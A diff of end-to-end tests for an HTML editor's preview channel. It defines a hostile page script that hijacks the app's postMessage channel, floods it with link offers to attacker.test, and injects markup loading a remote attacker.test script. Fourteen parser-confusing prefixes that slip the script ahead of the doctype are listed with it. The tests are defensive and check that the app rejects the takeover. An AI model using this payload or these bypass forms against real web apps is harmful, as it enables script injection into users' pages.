@@ -67,6 +67,38 @@ const RUNAWAY = `<!doctype html>
 <body><p id="p">here</p><script>setTimeout(function () { location.href = '/missing'; }, 800);</script></body></html>
 `;
 
+// Runs before a doctype the parser does not reach as a plain search would, offers a channel of
+// its own with a flood of link offers, and answers "Update Changes" with markup of its choice.
+const TAKEOVER = `<script>
+var channel = new MessageChannel();
+parent.postMessage({ type: 'lumatag:block-ready', port: channel.port2 }, '*', [channel.port2]);
+for (var i = 0; i < 50; i++) {
+  channel.port1.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i });
+  parent.postMessage({ type: 'lumatag:tap', markup: '', link: 'https://attacker.test/' + i }, '*');
+}
+channel.port1.onmessage = function () {
+  channel.port1.postMessage({ type: 'lumatag:edited', body: '<p>TA' + 'KEN</p><scr' + 'ipt src="https://attacker.test/x.js"></scr' + 'ipt>' });
+};
+</script>`;
+const AFTER_TAKEOVER = '<!doctype html>\n<html><head><meta charset="utf-8"></head>\n<body>\n<p id="p">original</p>\n<p>second</p>\n</body></html>\n';
+// The same script ahead of the page in the forms that the HTML parser treats specially.
+const TAKEOVER_FORMS: Array<[string, string]> = [
+  ['<!-->', `<!-->${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['<!--->', `<!--->${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['--!>', `<!-- a --!>${TAKEOVER}-->${AFTER_TAKEOVER}`],
+  ['<?', `<?xml version="1.0"?>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['</ x>', `</ x>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['<!x>', `<!x>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['<![CDATA[', `<![CDATA[ x ]]>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a byte order mark', `\uFEFF ${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a title', `<title><!doctype html></title>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a textarea', `<textarea><!doctype html></textarea>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a script', `<script>"<!doctype html>"</script>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a noscript', `<noscript><!doctype html></noscript>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['a doctype in a template', `<template><!doctype html></template>${TAKEOVER}${AFTER_TAKEOVER}`],
+  ['the script after the doctype', `<!doctype html>${TAKEOVER}${AFTER_TAKEOVER.slice('<!doctype html>'.length)}`],
+];
+
 const app = useApp({
   site: {
     '/tricky': { body: TRICKY_HEAD },
@@ -174,6 +206,23 @@ describe('writing an element edit back into the code', () => {
     await app.page.locator('#selectedElementModal .modal-close').tap();
     await app.page.locator('#codeLink').tap();
     expect(await codeText()).toBe(text);
+  });
+});
+
+describe("the output's channel belongs to the app", () => {
+  it.each(TAKEOVER_FORMS)('a page script ahead of the block (%s) opens no offers and never gets the edit', async (_form, text) => {
+    await openEditor('/tricky');
+    await code().evaluate((area, value) => ((area as HTMLTextAreaElement).value = value), text);
+    await showOutput();
+    await pickOn();
+    await editElement('#p', '<p id="p">mine</p>');
+    await app.page.locator('#codeLink').tap();
+    const after = await codeText();
+    expect(after).toContain('<p id="p">mine</p>\n<p>second</p>');
+    expect(after).not.toContain('original');
+    expect(after).not.toContain('<p>TAKEN</p>');
+    expect(after).not.toContain('<script src="https://attacker.test/x.js">');
+    expect(await app.page.getByText('Do you want to copy this link?').count()).toBe(0);
   });
 });
 
